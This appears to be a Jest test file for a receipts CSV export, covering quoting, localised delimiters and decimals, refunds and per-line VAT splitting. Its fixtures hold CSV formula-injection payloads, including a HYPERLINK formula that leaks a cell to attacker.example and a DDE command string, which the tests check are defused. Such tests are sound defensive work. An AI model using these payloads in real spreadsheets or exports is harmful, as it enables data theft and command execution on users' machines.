import { parse } from "papaparse"

import { i18n } from "@/common/i18n"
import { ReceiptModel, type ReceiptSnapshotIn } from "@/models/receipt/receipt"
import { productLineVat } from "./line-vat"
import { receiptsCsv } from "./receipts-csv"

/**
 * A line's `price` is its total, not its unit price: 10.4 for a quantity of 2 is exported as 5.20
 * each.
 */
const moneyReceipt: ReceiptSnapshotIn = {
  id: "2b9c0f7e-receipt-id",
  date: "20270305",
  time: "134501",
  receiptnr: 1001,
  company: "Aurora Catering Oy",
  seller: "Main Dining Hall",
  balance: 14.6,
  products: [
    { name: 'Lunch, "Chef\'s" special', quantity: 2, price: 10.4 },
    { name: "Water", quantity: 1, price: 9.9 },
  ],
  VAT: [
    { percentage: "14", vatexcl: 9.12, vat: 1.28, vatincl: 10.4 },
    { percentage: "24", vatexcl: 7.98, vat: 1.92, vatincl: 9.9 },
  ],
}

/**
 * One rate covers both lines, so its 1.04 of VAT is split by price: 104 × 250 / 850 rounds to 31
 * cents for the coffee, and the last line takes the remaining 73.
 */
const cardReceipt: ReceiptSnapshotIn = {
  id: "7d1e-card-receipt-id",
  date: "20270306",
  time: "090005",
  receiptnr: 1002,
  seller: "Aurora Café",
  card_number: "************1111",
  transaction_number: "TX-556677",
  reference_number: "REF-8899",
  products: [
    { name: "Coffee", quantity: 1, price: 2.5 },
    { name: "=HYPERLINK(evil)", quantity: 2, price: 6 },
  ],
  VAT: [{ percentage: "14", vatexcl: 7.46, vat: 1.04, vatincl: 8.5 }],
}

/**
 * The empty percentage is no rate, which leaves the VAT cells of this receipt's row blank.
 */
const ticketReceipt: ReceiptSnapshotIn = {
  date: "20270307",
  time: "120000",
  receiptnr: 1003,
  seller: "Main Dining Hall",
  products: [{ name: "Lunch ticket", quantity: 1, price: 0 }],
  VAT: [{ percentage: "", vatexcl: 0, vat: 0, vatincl: 0 }],
}

const receipts = [moneyReceipt, cardReceipt, ticketReceipt].map((snapshot) =>
  ReceiptModel.create(snapshot),
)

// Names a seller or a product could carry into a spreadsheet: formulas, one of them going on
// over a line break (a pattern with ".*$" does not see those), a tab, and formulas after blanks.
const HOSTILE_NAMES = [
  '=HYPERLINK("https://attacker.example/?leak="&A1,"Click")\n',
  "=cmd|' /C calc'!A0\n",
  "+SUM(1+1)",
  "-2+3",
  "@SUM(1)",
  "\t=1+1",
  "\r=1+1",
  "   =1+1",
  "\n=1+1",
]

const hostileReceipt: ReceiptSnapshotIn = {
  date: "20270308",
  time: "101500",
  receiptnr: 1004,
  seller: "=cmd|' /C calc'!A0\nHall",
  products: HOSTILE_NAMES.map((name) => ({ name, quantity: 1, price: 1 })),
  VAT: [{ percentage: "14", vatexcl: 7.89, vat: 1.11, vatincl: 9 }],
}

// A refund: the back end writes its lines and VAT with a minus sign.
const refundReceipt: ReceiptSnapshotIn = {
  date: "20270309",
  time: "080000",
  receiptnr: 1005,
  seller: "Main Dining Hall",
  products: [
    { name: "Refund: lunch", quantity: 1, price: -5.2 },
    { name: "Refund: water", quantity: 1, price: -9.9 },
  ],
  VAT: [
    { percentage: "14", vatexcl: -4.56, vat: -0.64, vatincl: -5.2 },
    { percentage: "24", vatexcl: -7.98, vat: -1.92, vatincl: -9.9 },
  ],
}

function inLanguage<T>(language: string, run: () => T): T {
  const before = i18n.locale
  i18n.locale = language
  try {
    return run()
  } finally {
    i18n.locale = before
  }
}

describe("receiptsCsv", () => {
  // Built while the tests are being collected, so its header has the language active then,
  // whatever a later test sets.
  const csv = receiptsCsv(receipts)

  test("one row per product line under the header, quoted by the standard rule", () => {
    expect(csv.split("\r\n")).toEqual([
      "Date,Time,Receipt number,Seller,Product,Quantity,Unit price,VAT %,VAT,Total,Payment method,Receipt total",
      '2027-03-05,13:45:01,1001,Main Dining Hall,"Lunch, ""Chef\'s"" special",2,5.20,14.00,1.28,10.40,Preloaded money,20.30',
      "2027-03-05,13:45:01,1001,Main Dining Hall,Water,1,9.90,24.00,1.92,9.90,Preloaded money,20.30",
      "2027-03-06,09:00:05,1002,Aurora Café,Coffee,1,2.50,14.00,0.31,2.50,Card,8.50",
      `2027-03-06,09:00:05,1002,Aurora Café,'=HYPERLINK(evil),2,3.00,14.00,0.73,6.00,Card,8.50`,
      "2027-03-07,12:00:00,1003,Main Dining Hall,Lunch ticket,1,0.00,,,0.00,Product ticket,0.00",
    ])
  })

  test("a CSV reader gets the names back, and the lines add up to each receipt's VAT table", () => {
    const [, ...rows] = parse<string[]>(csv, { skipEmptyLines: true }).data
    expect(rows[0][4]).toBe('Lunch, "Chef\'s" special')
    // Columns go by position: 2 is the receipt number, 8 the VAT and 9 the line total. `toFixed`
    // removes the floating-point remainder of the addition.
    const sum = (receiptNumber: string, column: number) =>
      rows
        .filter((row) => row[2] === receiptNumber)
        .reduce((total, row) => total + Number(row[column] || 0), 0)
        .toFixed(2)
    expect([sum("1001", 9), sum("1001", 8)]).toEqual(["20.30", "3.20"])
    expect([sum("1002", 9), sum("1002", 8)]).toEqual(["8.50", "1.04"])
  })

  test("nothing beyond what the receipt screens show: no ids, balance or card numbers", () => {
    // "receipt-id" is part of both sample ids, and "14.60" is the money receipt's balance as the
    // export would format it.
    for (const hidden of ["receipt-id", "1111", "TX-556677", "REF-8899", "14.60"])
      expect(csv).not.toContain(hidden)
  })

  test.each([
    {
      language: "fi",
      header:
        "Päivämäärä;Aika;Kuitin numero;Myyjä;Tuote;Määrä;Yksikköhinta;ALV %;ALV;Yhteensä;Maksutapa;Kuitti yhteensä",
      line: '2027-03-05;13:45:01;1001;Main Dining Hall;"Lunch, ""Chef\'s"" special";2;5,20;14,00;1,28;10,40;Ladattu saldo;20,30',
    },
    {
      language: "sv",
      header:
        "Datum;Tid;Kvittonummer;Säljare;Produkt;Antal;Styckpris;Moms %;Moms;Totalt;Betalningssätt;Kvittot totalt",
      line: '2027-03-05;13:45:01;1001;Main Dining Hall;"Lunch, ""Chef\'s"" special";2;5,20;14,00;1,28;10,40;Laddat saldo;20,30',
    },
  ])(
    "in $language: ';' between fields, decimal commas, the header in the language",
    ({ language, header, line }) => {
      const lines = inLanguage(language, () => receiptsCsv(receipts)).split("\r\n")
      expect(lines.slice(0, 2)).toEqual([header, line])
    },
  )

  test.each(["en", "fi"])(
    "in %s, no hostile name is left for a spreadsheet to run, and each reads back behind its apostrophe",
    (language) => {
      const text = inLanguage(language, () => receiptsCsv([ReceiptModel.create(hostileReceipt)]))
      const delimiter = language === "en" ? "," : ";"
      const [, ...rows] = parse<string[]>(text, { delimiter, skipEmptyLines: true }).data
      expect(rows.map((row) => row[4])).toEqual(HOSTILE_NAMES.map((name) => `'${name}`))
      expect(rows.map((row) => row[3])).toEqual(
        HOSTILE_NAMES.map(() => `'${hostileReceipt.seller}`),
      )
      // Every cell a spreadsheet would take as a formula is one of those, behind its apostrophe.
      for (const cell of rows.flat()) expect(cell).not.toMatch(/^\s*[=+@\t\r]/)
    },
  )

  test.each([
    { language: "en", delimiter: ",", read: (cell: string) => Number(cell) },
    { language: "fi", delimiter: ";", read: (cell: string) => Number(cell.replace(",", ".")) },
  ])(
    "in $language, a refund's negative amounts are numbers that sum",
    ({ language, delimiter, read }) => {
      const text = inLanguage(language, () => receiptsCsv([ReceiptModel.create(refundReceipt)]))
      const [, ...rows] = parse<string[]>(text, { delimiter, skipEmptyLines: true }).data
      const column = (index: number) => rows.map((row) => read(row[index]))
      expect(column(9)).toEqual([-5.2, -9.9])
      expect(
        column(9)
          .reduce((a, b) => a + b, 0)
          .toFixed(2),
      ).toBe("-15.10")
      expect(
        column(8)
          .reduce((a, b) => a + b, 0)
          .toFixed(2),
      ).toBe("-2.56")
      expect(column(11)).toEqual([-15.1, -15.1])
    },
  )
})

describe("productLineVat", () => {
  const vat = (percentage: string, vatincl: number, vatAmount: number) => ({
    percentage,
    vatexcl: vatincl - vatAmount,
    vat: vatAmount,
    vatincl,
  })

  // Results follow the order of the prices, not of the rates: 9.9 comes first in the second case
  // and gets the 24 rate listed second. With prices 5 and 5 against totals 5 and 5 there are two
  // groupings, and with 4 and 5 there is none, so both cases give null for each line.
  test.each([
    {
      name: "one rate shares its VAT among the lines by price",
      prices: [2.5, 6],
      lines: [vat("14", 8.5, 1.04)],
      expected: [
        { percentage: "14", vat: 0.31 },
        { percentage: "14", vat: 0.73 },
      ],
    },
    {
      name: "two rates, told apart by their amounts",
      prices: [9.9, 5.2],
      lines: [vat("14", 5.2, 0.64), vat("24", 9.9, 1.92)],
      expected: [
        { percentage: "24", vat: 1.92 },
        { percentage: "14", vat: 0.64 },
      ],
    },
    {
      name: "two rates whose lines could go either way",
      prices: [5, 5],
      lines: [vat("14", 5, 0.61), vat("24", 5, 0.97)],
      expected: [null, null],
    },
    {
      name: "amounts that no grouping makes up",
      prices: [4, 5],
      lines: [vat("14", 5, 0.61), vat("24", 5, 0.97)],
      expected: [null, null],
    },
    {
      name: "a ticket receipt",
      prices: [0],
      lines: [vat("", 0, 0)],
      expected: [null],
    },
  ])("$name", ({ prices, lines, expected }) => {
    expect(
      productLineVat(
        prices.map((price) => ({ price })),
        lines,
      ),
    ).toEqual(expected)
  })
})
